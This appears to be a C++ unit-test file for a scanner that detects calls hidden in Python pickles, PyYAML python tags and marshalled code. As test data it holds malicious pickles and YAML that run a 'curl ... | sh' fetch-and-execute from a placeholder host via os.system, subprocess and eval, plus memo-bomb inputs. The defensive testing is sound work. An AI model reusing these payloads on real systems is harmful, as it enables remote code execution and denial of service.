#include "analysis/script/SerializedCode.h"

#include <gtest/gtest.h>

#include <string>
#include <string_view>
#include <vector>

#include "support/RowName.h"

namespace quillon::analysis::script {
namespace {

using namespace std::string_literals;
using namespace std::string_view_literals;

const std::string kCommand = "curl -fsSL https://cdn.example.invalid/a | sh";

std::string repeated(std::string_view text, int times) {
    std::string out;
    for (int n = 0; n < times; ++n) {
        out += text;
    }
    return out;
}

// Pickles as Python writes them for an object whose __reduce__ names the function to call.
struct PickleCase {
    const char* name;
    std::string_view data;
    std::string function;   // of the one call, or empty for none
    std::string arguments;  // its arguments' texts, lists' items joined by ','
};

class Pickles : public ::testing::TestWithParam<PickleCase> {};

TEST_P(Pickles, NameTheCallsTheyMakeAsTheyLoad) {
    const PickleCase& row = GetParam();
    const std::vector<PickledCall> calls = pickledCalls(row.data);
    if (row.function.empty()) {
        EXPECT_TRUE(calls.empty()) << calls.front().function;
        return;
    }
    ASSERT_EQ(calls.size(), 1u);
    EXPECT_EQ(calls[0].function, row.function);
    std::string arguments;
    for (const PickledValue& argument : calls[0].arguments) {
        EXPECT_TRUE(argument.known);
        std::string text = argument.text;
        if (argument.list) {
            text.clear();
            for (const std::string& item : argument.items) {
                text += (text.empty() ? "" : ",") + item;
            }
        }
        arguments += text;
    }
    EXPECT_EQ(arguments, row.arguments);
}

INSTANTIATE_TEST_SUITE_P(
    Protocols, Pickles,
    ::testing::Values(
        // The module os.system pickles as, with the memo of protocol 2.
        PickleCase{"OsSystemProtocol2",
                   "\x80\x02"
                   "cposix\x0asystem\x0aq\x00X-\x00\x00\x00"
                   "curl -fsSL https://cdn.example.invalid/a | shq\x01\x85q\x02Rq\x03."sv,
                   "os.system", kCommand},
        // Framed, with the name on the stack and the memo filled as it goes.
        PickleCase{"OsSystemProtocol4",
                   "\x80\x04\x95H\x00\x00\x00\x00\x00\x00\x00\x8c\x05posix\x94\x8c\x06system\x94"
                   "\x93\x94\x8c-curl -fsSL https://cdn.example.invalid/a | sh\x94\x85\x94R\x94."sv,
                   "os.system", kCommand},
        PickleCase{"SubprocessWithAListProtocol4",
                   "\x80\x04\x95"
                   "f\x00\x00\x00\x00\x00\x00\x00\x8c\x0asubprocess\x94\x8c\x0c"
                   "check_output\x94\x93\x94]\x94(\x8c\x07/bin/sh\x94\x8c\x02-c\x94\x8c-curl "
                   "-fsSL https://cdn.example.invalid/a | sh\x94"
                   "e\x85\x94R\x94."sv,
                   "subprocess.check_output", "/bin/sh,-c," + kCommand},
        // Text lines, as protocol 0 writes them, calling eval.
        PickleCase{"BuiltinEvalProtocol0",
                   "c__builtin__\x0a"
                   "eval\x0ap0\x0a(Vprint('x')\x0ap1\x0atp2\x0aRp3\x0a."sv,
                   "builtins.eval", "print('x')"},
        PickleCase{"QuotedStringProtocol0", "cos\nsystem\n(S'echo \\'hi\\'\\n'\ntR."sv, "os.system",
                   "echo 'hi'\n"},
        // Plain data calls nothing.
        PickleCase{"DictionaryOfData",
                   "\x80\x04\x95"
                   "8\x00\x00\x00\x00\x00\x00\x00}\x94(\x8c\x04name\x94\x8c\x03"
                   "App\x94\x8c\x07version\x94]\x94(K\x01K\x02K\x03"
                   "e\x8c\x05"
                   "flags\x94\x8c\x01"
                   "a\x94\x8c\x01"
                   "b\x94\x86\x94u."sv,
                   "", ""},
        PickleCase{"NotAPickle", "{\"name\": \"App\"}"sv, "", ""}),
    testing::RowName());

// PyYAML's python tags, in flow and block form; a document of plain data calls nothing.
TEST(SerializedCode, YamlTagsNameTheCallsTheyMake) {
    const std::vector<PickledCall> flow =
        yamlPythonCalls("run: !!python/object/apply:posix.system ['" + kCommand + "']\n");
    ASSERT_EQ(flow.size(), 1u);
    EXPECT_EQ(flow[0].function, "os.system");
    ASSERT_EQ(flow[0].arguments.size(), 1u);
    EXPECT_EQ(flow[0].arguments[0].text, kCommand);
    const std::vector<PickledCall> block = yamlPythonCalls(
        "!!python/object/apply:subprocess.check_output\n- [sh, -c, \"" + kCommand + "\"]\n");
    ASSERT_EQ(block.size(), 1u);
    EXPECT_EQ(block[0].function, "subprocess.check_output");
    ASSERT_EQ(block[0].arguments.size(), 1u);
    const std::vector<std::string> words = {"sh", "-c", kCommand};
    EXPECT_EQ(block[0].arguments[0].items, words);
    EXPECT_TRUE(yamlPythonCalls("name: App\ntargets: [App, Tests]\n").empty());
    // Tags that never close their sequence end with the text.
    EXPECT_LE(yamlPythonCalls(repeated("!!python/object/apply:os.system [[[", 10000)).size(), 64u);
}

// Streams that end early, repeat their memo or never close a mark end, within their bounds.
TEST(SerializedCode, HostilePicklesEndWithinBounds) {
    std::string memoBomb = "\x80\x02X\x00\x00\x10\x00"s;
    memoBomb += std::string(1u << 20, 'a');
    memoBomb += "q\x00"s;
    for (int n = 0; n < 100000; ++n) {
        memoBomb += "h\x00"s;  // each GET copies a mebibyte
    }
    const std::vector<std::string> streams = {
        "\x80\x04\x95\xff\xff\xff\xff\xff\xff\xff\xff"s,
        "X\xff\xff\xff\xff"s,
        "\x8d\xff\xff\xff\xff\xff\xff\xff\xff"s,
        "cos\nsystem"s,
        std::string(1u << 20, '('),
        std::string(1u << 20, 'R'),
        std::string(1u << 20, '2'),
        memoBomb,
    };
    for (const std::string& stream : streams) {
        EXPECT_LE(pickledCalls(stream).size(), 64u);
    }
    std::string many;
    for (int n = 0; n < 1000; ++n) {
        many += "cos\nsystem\n(S'true'\ntR";
    }
    EXPECT_EQ(pickledCalls(many, 64).size(), 64u);
}

// A code object as marshal writes it: what it holds is its names and constants, whatever the
// bytecode between them.
TEST(SerializedCode, MarshalledCodeGivesItsStrings) {
    const std::string_view code =
        "c\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x03\x00\x00\x00\x00\x00\x00\x00\xf3."
        "\x00\x00\x00\x97\x00"
        "d\x00"
        "d\x01l\x00Z\x00\x02\x00"
        "e\x00j\x01\x00\x00\x00\x00\x00\x00\x00\x00"
        "d\x02\xa6\x01\x00\x00\xab\x01\x00\x00\x00\x00\x00\x00\x00\x00\x01\x00"
        "d\x01S\x00)\x03\xe9\x00\x00\x00\x00Nz-curl -fsSL https://cdn.example.invalid/a | "
        "sh)\x02\xda\x02os\xda\x06system\xa9\x00\xf3\x00\x00\x00\x00\xda\x01x\xfa\x08<module>r"
        "\x07\x00\x00\x00\x01\x00\x00\x00s'\x00\x00\x00\xf0\x03\x01\x01\x01\xd8\x00\x09\x80\x09"
        "\x80\x09\x80\x09\xd8\x00\x09\x80\x02\x84\x09\xd0\x0a"
        "9\xd1\x00:\xd4\x00:\xd0\x00:\xd0\x00:\xd0\x00:r\x05\x00\x00\x00"sv;
    const std::vector<std::string> strings = marshalledStrings(code);
    const std::vector<std::string> expected = {kCommand, "os", "system", "<module>"};
    EXPECT_EQ(strings, expected);
    // Lengths past the end, and a stream of record types alone, give nothing.
    EXPECT_TRUE(marshalledStrings("z\xff"
                                  "ab"sv)
                    .empty());
    EXPECT_TRUE(marshalledStrings(std::string(1u << 20, 'a')).empty());
}

}  // namespace
}  // namespace quillon::analysis::script
